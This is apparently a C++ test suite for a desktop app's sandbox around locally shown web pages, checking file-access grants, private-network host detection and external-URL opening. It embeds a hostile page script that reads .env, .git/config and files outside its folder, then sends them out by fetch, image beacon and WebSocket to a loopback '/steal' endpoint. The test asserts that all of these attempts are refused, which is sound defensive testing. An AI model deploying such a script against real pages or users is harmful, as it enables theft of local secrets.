// SPDX-License-Identifier: GPL-3.0-or-later
// The guard in front of shown web pages: the request rules on real files, then a hostile
// page in a real web view that tries to read beside its folder and to reach loopback.
#include "support/eventloop.h"
#include "web/webcontenthandler.h"
#include "web/webrequestrules.h"

#include <orvanta/channel/channelnames.h>
#include <orvanta/channel/messenger.h>
#include <orvanta/channel/contracts/webcontent.h>

#include <QDir>
#include <QFile>
#include <QJsonDocument>
#include <QJsonObject>
#include <QQmlEngine>
#include <QQuickItem>
#include <QQmlComponent>
#include <QQuickWindow>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <gtest/gtest.h>

using namespace orvanta::channel;
using namespace orvanta::host;
using orvanta::test::drainEvents;
using orvanta::test::waitUntil;

namespace {

// Checks which requests a shown page may make, in three layers. The rules are first called
// directly with request facts and page grants over a real folder tree; then the channel handler is
// called as the app would, with its argument checks and its way of opening a browser; last, a
// hostile page runs in a real web view with the guard installed. That page reports what it managed
// to read through its title, while a loopback listener counts connections independently of what
// the page says. A grant has to be begun before the page loads and is ended by the page id that
// beginPage returned.
void writeFile(const QString &path, const QByteArray &bytes)
{
    QDir().mkpath(QFileInfo(path).path());
    QFile f(path);
    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
    f.write(bytes);
}

/// root/site (the page's folder) with a hidden file, a link that leads out and the
/// app's data folder inside it; root/other holds a secret.
struct Tree {
    QTemporaryDir dir;
    // The canonical form keeps a link in the temporary path itself from making files inside the
    // site look as if they were outside it. The members below build on each other, so their order
    // matters.
    QString root = QFileInfo(dir.path()).canonicalFilePath();
    QString site = root + "/site";
    QString secret = root + "/other/secret.txt";

    Tree()
    {
        writeFile(site + "/report.html", "<html></html>");
        writeFile(site + "/data.json", "{\"ok\":true}");
        writeFile(site + "/img/chart.png", "png");
        writeFile(site + "/.env", "TOKEN=TOPSECRET");
        writeFile(site + "/.git/config", "TOPSECRET");
        writeFile(site + "/appdata/config.json", "TOPSECRET");
        writeFile(secret, "TOPSECRET");
        // The first argument is the target and the second the link's own name: the link sits
        // inside the site but resolves to the secret beside it.
        QFile::link(secret, site + "/link-out.txt");
    }
    QUrl url(const QString &path) const { return QUrl::fromLocalFile(path); }
};

MethodResult call(Messenger &messenger, const QString &method, const Value &args)
{
    // Turns the channel's callback into a return value; when no reply comes in time, the test
    // fails and the caller sees the code "timeout".
    std::optional<MethodResult> result;
    MethodChannel(messenger.app(), names::webContent).invokeMethod(method, args, [&](MethodResult r) {
        result = r;
    });
    EXPECT_TRUE(waitUntil([&] { return result.has_value(); }));
    return result.value_or(MethodResult::failure("timeout", ""));
}

} // namespace

TEST(WebRequestRules, FileRequestsStayInsideTheGrantOfTheirPage)
{
    Tree t;
    // One grant: the page's folder first, then the folders that stay closed to it even when, like
    // appdata, they lie inside.
    const QList<PageGrant> grants { { t.site, { t.site + "/appdata", t.root + "/logs" } } };
    const QUrl page = t.url(t.site + "/report.html");
    const QUrl fileOrigin("file:///");
    // The facts are the requested address, the page's address and the origin that made the
    // request. The origin matters by itself: when a local page's script navigates to loopback,
    // request and page are both the loopback address, and only the file origin tells it from a web
    // page opening its own server, which is allowed.
    struct Case {
        const char *what;
        WebRequestFacts facts;
        bool allowed;
    } cases[] = {
        { "the page itself", { page, page, {} }, true },
        { "a file beside it", { t.url(t.site + "/data.json"), page, fileOrigin }, true },
        { "a file in a sub-folder", { t.url(t.site + "/img/chart.png"), page, fileOrigin }, true },
        { "a missing file inside", { t.url(t.site + "/missing.css"), page, fileOrigin }, true },
        { "a sibling folder", { t.url(t.secret), page, fileOrigin }, false },
        { "dot-dot out", { QUrl("file://" + t.site + "/../other/secret.txt"), page, fileOrigin }, false },
        { "a link that leads out", { t.url(t.site + "/link-out.txt"), page, fileOrigin }, false },
        { "a hidden file", { t.url(t.site + "/.env"), page, fileOrigin }, false },
        { "inside a hidden folder", { t.url(t.site + "/.git/config"), page, fileOrigin }, false },
        { "the app's data", { t.url(t.site + "/appdata/config.json"), page, fileOrigin }, false },
        { "the root", { QUrl("file:///etc/passwd"), page, fileOrigin }, false },
        { "a page with no grant", { t.url(t.secret), t.url(t.root + "/other/x.html"), {} }, false },
        { "a file from a web page", { t.url(t.site + "/data.json"), QUrl("https://example.com/"), {} }, false },
        { "loopback from a local page", { QUrl("http://127.0.0.1:8080/x"), page, fileOrigin }, false },
        { "a page's script leaving for loopback", { QUrl("http://127.0.0.1/"), QUrl("http://127.0.0.1/"), fileOrigin }, false },
        { "a CDN from a local page", { QUrl("https://cdn.example.org/lib.js"), page, fileOrigin }, true },
        { "loopback from a web page", { QUrl("https://localhost:8443/"), QUrl("https://localhost:8443/"), {} }, true },
    };
    // Paths are resolved on disk before they are compared, so "site/../other/secret.txt" and the
    // link both count as files in other, while a missing file inside the site is still allowed.
    for (const Case &c : cases)
        EXPECT_EQ(allowWebRequest(c.facts, grants, canonicalPathOnDisk), c.allowed) << c.what;

    // A page the user keeps inside the app's data folder still reads its own folder.
    const QList<PageGrant> insideData { { t.site + "/appdata", { t.site + "/appdata" } } };
    const QUrl dataPage = t.url(t.site + "/appdata/page.html");
    // This is the same config.json that report.html was refused above. Here the granted folder is
    // itself the protected one, and the grant wins.
    EXPECT_TRUE(allowWebRequest({ t.url(t.site + "/appdata/config.json"), dataPage, fileOrigin }, insideData,
        canonicalPathOnDisk));
}

TEST(WebRequestRules, PrivateNetworkHosts)
{
    // Covers spellings as well as ranges: upper case with a trailing dot, brackets around IPv6,
    // and IPv4 addresses wrapped in IPv6 such as ::ffff:192.168.0.1.
    for (const char *host : { "127.0.0.1", "127.8.9.1", "localhost", "LOCALHOST.", "app.localhost", "10.1.2.3",
             "172.16.0.1", "172.31.255.255", "192.168.1.1", "169.254.1.1", "0.0.0.0", "[::1]", "::1",
             "fe80::1", "fd00::1", "::ffff:127.0.0.1", "::ffff:192.168.0.1", "::" })
        EXPECT_TRUE(isPrivateNetworkHost(host)) << host;
    for (const char *host : { "example.com", "8.8.8.8", "172.32.0.1", "192.169.0.1", "2001:4860::8888",
             "localhost.example.com", "" })
        EXPECT_FALSE(isPrivateNetworkHost(host)) << host;
}

TEST(WebContentHandler, OpensOnlyWebAddressesAndChecksItsArguments)
{
    Messenger messenger;
    QList<QUrl> opened;
    WebContentHandler handler(messenger.host(), [&](const QUrl &u) {
        opened.append(u);
        return true;
    }, [] { return nullptr; });
    namespace proto = contracts::webContent;
    EXPECT_EQ(call(messenger, proto::openExternal, ValueMap { { proto::url, "https://example.com/a?b=1" } }),
        MethodResult::success({}));
    for (const char *bad : { "file:///etc/passwd", "javascript:alert(1)", "mailto:a@b.c", "https://", "nonsense" })
        EXPECT_EQ(call(messenger, proto::openExternal, ValueMap { { proto::url, bad } }).error.code, "INVALID_ARGS")
            << bad;
    EXPECT_EQ(opened, QList<QUrl> { QUrl("https://example.com/a?b=1") });
    EXPECT_EQ(call(messenger, proto::beginPage, ValueMap { { proto::folder, "/no/such/folder" } }).error.code,
        "INVALID_ARGS");
    EXPECT_EQ(call(messenger, proto::beginPage, ValueMap {}).error.code, "NO_ENGINE");
    EXPECT_EQ(call(messenger, proto::endPage, ValueMap {}).error.code, "INVALID_ARGS");
}

TEST(WebContentHandler, TheSystemBrowserGetsTheAddressThroughXdgOpen)
{
    QTemporaryDir bin;
    const QString calls = bin.filePath("calls");
    writeFile(bin.filePath("xdg-open"), "#!/bin/sh\nprintf '%s\\n' \"$@\" >> '" + calls.toUtf8() + "'\n");
    QFile::setPermissions(bin.filePath("xdg-open"), QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
    const QByteArray path = qgetenv("PATH");
    qputenv("PATH", bin.path().toUtf8() + ":" + path);

    Messenger messenger;
    WebContentHandler handler(messenger.host());
    namespace proto = contracts::webContent;
    EXPECT_EQ(call(messenger, proto::openExternal, ValueMap { { proto::url, "https://example.com/report?id=7" } }),
        MethodResult::success({}));
    EXPECT_EQ(call(messenger, proto::openExternal, ValueMap { { proto::url, "file:///etc/passwd" } }).error.code,
        "INVALID_ARGS");
    QByteArray recorded;
    EXPECT_TRUE(waitUntil([&] {
        QFile f(calls);
        recorded = f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
        return !recorded.isEmpty();
    }, 10000));
    EXPECT_EQ(recorded, "https://example.com/report?id=7\n");
    qputenv("PATH", path);
}

namespace {

/// A loopback listener that counts whatever reaches it.
struct Listener {
    QTcpServer server;
    int connections = 0;
    QByteArray received;
    Listener()
    {
        // No port is given, so the system picks a free one, and port() is valid only after this
        // call.
        server.listen(QHostAddress::LocalHost);
        QObject::connect(&server, &QTcpServer::newConnection, [this] {
            // One signal may stand for several waiting connections, so the loop takes them until
            // none is left. A connection counts even if it never sends a byte.
            while (QTcpSocket *s = server.nextPendingConnection()) {
                ++connections;
                QObject::connect(s, &QIODevice::readyRead, s, [this, s] { received += s->readAll(); });
            }
        });
    }
    int port() const { return server.serverPort(); }
};

// SECRET and PORT are filled in by the test before the page is written. The file reads are
// synchronous, so their results are complete before the four network attempts carry them off as
// leak. Each attempt calls done once it settles, and the fourth brings pending to 0 and puts all
// results into the title as JSON.
const char *kHostilePage = R"(<html><body><h1>Quarterly report</h1><script>
var results = {};
function read(name, url) {
  try {
    var x = new XMLHttpRequest(); x.open('GET', url, false); x.send();
    results[name] = x.status === 0 || x.status === 200 ? x.responseText : 'status ' + x.status;
  } catch (e) { results[name] = 'refused'; }
}
read('data', 'data.json');
read('sibling', '../other/secret.txt');
read('absolute', 'file://SECRET');
read('hidden', '.env');
read('gitconfig', '.git/config');
read('linkOut', 'link-out.txt');
read('appData', 'appdata/config.json');
var leak = encodeURIComponent(JSON.stringify(results));
var pending = 4;
function done(name, value) { results[name] = value; if (--pending === 0) document.title = JSON.stringify(results); }
fetch('http://127.0.0.1:PORT/steal?d=' + leak).then(function () { done('fetch', 'sent'); }, function () { done('fetch', 'refused'); });
fetch('http://localhost:PORT/steal?d=' + leak).then(function () { done('fetchName', 'sent'); }, function () { done('fetchName', 'refused'); });
var img = new Image();
img.onload = function () { done('image', 'sent'); };
img.onerror = function () { done('image', 'refused'); };
img.src = 'http://127.0.0.1:PORT/pixel.png?d=' + leak;
var socket = new WebSocket('ws://127.0.0.1:PORT/socket');
socket.onopen = function () { socket.send(leak); done('socket', 'sent'); };
socket.onerror = function () { done('socket', 'refused'); };
</script></body></html>)";

} // namespace

TEST(WebContentGuard, AHostilePageReadsNothingOutsideItsGrantAndReachesNoLoopbackListener)
{
    Tree t;
    Listener listener;
    ASSERT_TRUE(listener.server.isListening());
    QByteArray page(kHostilePage);
    page.replace("SECRET", t.secret.toUtf8()).replace("PORT", QByteArray::number(listener.port()));
    writeFile(t.site + "/report.html", page);

    Messenger messenger;
    WebContentHandler handler(messenger.host());
    namespace proto = contracts::webContent;
    const MethodResult begun = call(messenger, proto::beginPage,
        ValueMap { { proto::folder, t.site }, { proto::protectedFolders, ValueList { t.site + "/appdata" } } });
    ASSERT_EQ(begun.kind, MethodResult::Kind::Success) << begun.error.message.toStdString();
    ASSERT_TRUE(handler.guard().installed());

    QQmlEngine engine;
    QQuickWindow window;
    window.resize(800, 600);
    QQmlComponent component(&engine);
    component.setData(R"(import QtQuick
import QtWebEngine
WebEngineView {
    settings.localContentCanAccessFileUrls: true
    settings.localContentCanAccessRemoteUrls: true
})", QUrl());
    auto *web = qobject_cast<QQuickItem *>(component.createWithInitialProperties(
        { { "url", QUrl::fromLocalFile(t.site + "/report.html") } }));
    ASSERT_NE(web, nullptr) << component.errorString().toStdString();
    web->setParentItem(window.contentItem());
    web->setSize({ 800, 600 });
    window.show();

    QJsonObject results;
    ASSERT_TRUE(waitUntil([&] {
        const QString title = web->property("title").toString();
        if (!title.startsWith('{'))
            return false;
        results = QJsonDocument::fromJson(title.toUtf8()).object();
        return true;
    }, 60000));
    EXPECT_EQ(results.value("data").toString(), "{\"ok\":true}") << "the page still reads its own folder";
    for (const char *name : { "sibling", "absolute", "hidden", "gitconfig", "linkOut", "appData" })
        EXPECT_EQ(results.value(name).toString(), "refused") << name;
    for (const char *name : { "fetch", "fetchName", "image", "socket" })
        EXPECT_EQ(results.value(name).toString(), "refused") << name;
    drainEvents();
    EXPECT_EQ(listener.connections, 0);
    EXPECT_FALSE(listener.received.contains("TOPSECRET"));
    EXPECT_GT(handler.guard().refusedCount(), 6);

    // Once the page has gone, its grant goes too: its own folder is closed again.
    const MethodResult ended = call(messenger, proto::endPage, ValueMap { { proto::page, begun.value[proto::page] } });
    EXPECT_EQ(ended.kind, MethodResult::Kind::Success);
    EXPECT_TRUE(handler.guard().grants().isEmpty());
    delete web;
}
